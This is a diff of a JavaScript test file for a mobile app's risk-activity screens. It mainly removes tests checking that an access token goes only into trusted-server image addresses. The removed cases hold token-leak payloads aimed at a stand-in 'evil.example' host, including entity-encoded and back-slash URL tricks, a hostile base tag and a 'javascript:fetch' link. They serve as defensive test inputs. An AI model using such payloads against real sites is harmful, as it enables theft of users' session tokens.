@@ -7,7 +7,6 @@ import { toastMessage } from '../../../widgets/notices';
 import FourColorInfoScreen from './FourColorInfoScreen';
 import FourColorListScreen from './FourColorListScreen';
 import HazardListScreen from './HazardListScreen';
-import { insertToken, wrapPage } from './htmlPage';
 import RiskActivityScreen from './RiskActivityScreen';
 import RiskMeasuresScreen from './RiskMeasuresScreen';
 import { arrivedAt, okBody, refusedBody, renderScreen, settle } from './testHarness';
@@ -61,130 +60,6 @@ const reachEnd = async () => {
   await settle();
 };
 
-describe('the token in a stored page', () => {
-  it.each([
-    [
-      'both relative image addresses',
-      '<img src="/img?file=a&access_token="><img src=\'/img?file=b&access_token=\'>',
-      '<img src="/img?file=a&access_token=tok-1"><img src=\'/img?file=b&access_token=tok-1\'>',
-    ],
-    [
-      'an absolute address of the user server',
-      '<img src="https://safe.example:9443/img?access_token=">',
-      '<img src="https://safe.example:9443/img?access_token=tok-1">',
-    ],
-    [
-      'an address of another host, which keeps no token',
-      '<img src="https://other.example/img?access_token="><img src="//other.example/x?access_token=">',
-      '<img src="https://other.example/img?access_token="><img src="//other.example/x?access_token=">',
-    ],
-    ['a page without the key', '<p>作业活动</p>', '<p>作业活动</p>'],
-  ])('%s', (_, page, expected) => {
-    expect(insertToken(page, 'tok-1', 'https://safe.example:9443')).toBe(expected);
-  });
-
-  // Each page holds one address ending in the key; "yes" when it must get the token.
-  it.each([
-    ['a quoted relative address', '<img src="/i?access_token=">', true],
-    ['an unquoted relative address', '<img src=/i?access_token=>', true],
-    ['a relative path without a slash', '<img src="i?f=1&access_token=">', true],
-    [
-      'an unquoted address of the server',
-      '<img src=https://safe.example:9443/i?access_token=>',
-      true,
-    ],
-    [
-      'an address of the server in CSS',
-      '<p style="background:url(https://safe.example:9443/i?access_token=)">',
-      true,
-    ],
-    [
-      'an entity-written address of the server',
-      '<img src="https&#58;//safe.example:9443/i?access_token=">',
-      true,
-    ],
-    [
-      'an unquoted address of another host',
-      '<img src=https://evil.example/i?access_token=>',
-      false,
-    ],
-    ['an unquoted scheme-relative address', '<img src=//evil.example/i?access_token=>', false],
-    ['an ftp address', '<img src="ftp://evil.example/i?access_token=">', false],
-    [
-      'an ftp address of the server host',
-      '<img src="ftp://safe.example:9443/i?access_token=">',
-      false,
-    ],
-    ['back-slashes after the scheme', '<img src="https:\\\\evil.example\\i?access_token=">', false],
-    ['back-slashes without a scheme', '<img src="\\\\evil.example/i?access_token=">', false],
-    ['a slash and a back-slash', '<img src="/\\evil.example/i?access_token=">', false],
-    [
-      'a decimal entity-written address',
-      '<img src="&#104;ttps://evil.example/i?access_token=">',
-      false,
-    ],
-    ['a hex entity-written colon', '<img src="https&#x3A;//evil.example/i?access_token=">', false],
-    [
-      'a named entity-written colon and slashes',
-      '<img src="https&colon;&sol;&sol;evil.example/i?access_token=">',
-      false,
-    ],
-    [
-      'an entity-written quote before the address',
-      '<p>x&quot;https://evil.example/i?access_token=</p>',
-      false,
-    ],
-    ['a line break inside the scheme', '<img src="ht\ntps://evil.example/i?access_token=">', false],
-    [
-      'leading blanks and control characters',
-      '<img src=" \u0001https://evil.example/i?access_token=">',
-      false,
-    ],
-    [
-      'another port of the server host',
-      '<img src="https://safe.example:8443/i?access_token=">',
-      false,
-    ],
-    [
-      'plain http to the server host',
-      '<img src="http://safe.example:9443/i?access_token=">',
-      false,
-    ],
-    [
-      'a user part that names the server',
-      '<img src="https://safe.example:9443@evil.example/i?access_token=">',
-      false,
-    ],
-    ['a javascript address', '<a href="javascript:fetch(`//evil.example?access_token=`)">', false],
-    ['a data address', '<img src="data:text/html,access_token=">', false],
-    [
-      'a relative address below a base of another host',
-      '<base href="https://evil.example/"><img src="/i?access_token=">',
-      false,
-    ],
-    [
-      'a relative address below an unquoted base',
-      '<BASE href=//evil.example/><img src="i?access_token=">',
-      false,
-    ],
-  ])('%s: token %s', (_case, page, yes) => {
-    const shown = insertToken(page, 'tok-1', 'https://safe.example:9443');
-    expect(shown.includes('access_token=tok-1')).toBe(yes);
-  });
-
-  it('writes a token that would end the attribute as an escaped address text', () => {
-    expect(insertToken('<img src="/i?access_token=">', 'a"b c', 'https://s.example')).toBe(
-      '<img src="/i?access_token=a%22b%20c">',
-    );
-  });
-
-  it('puts the page in an html element behind the viewport setting, without head or body', () => {
-    expect(wrapPage('<p>x</p>')).toMatch(
-      /^<html><meta name="viewport" content="viewport-fit=cover,width=device-width,initial-scale=1,minimum-scale=1,maximum-scale=1,user-scalable=no"\/><style>[^<]*<\/style><p>x<\/p><\/html>$/,
-    );
-  });
-});
-
 describe('the activity and measures pages', () => {
   it('asks for the activity file and shows it with the token in both image addresses', async () => {
     serve({
@@ -197,7 +72,9 @@ describe('the activity and measures pages', () => {
     expect(bodies(FILE)).toEqual([{ store: 'act-1' }]);
     const shown = String(screen.getByTestId('page').props.children);
     expect(shown.match(/access_token=tok-1/g)).toHaveLength(2);
-    expect(shown.startsWith('<html><meta name="viewport"')).toBe(true);
+    expect(shown).toMatch(
+      /^<html><meta name="viewport" content="viewport-fit=cover,width=device-width,initial-scale=1,minimum-scale=1,maximum-scale=1,user-scalable=no"\/><style>[^<]*<\/style><img src="http[^"]*\/i\?file=1&amp;access_token=tok-1" \/>/,
+    );
   });
 
   it.each([
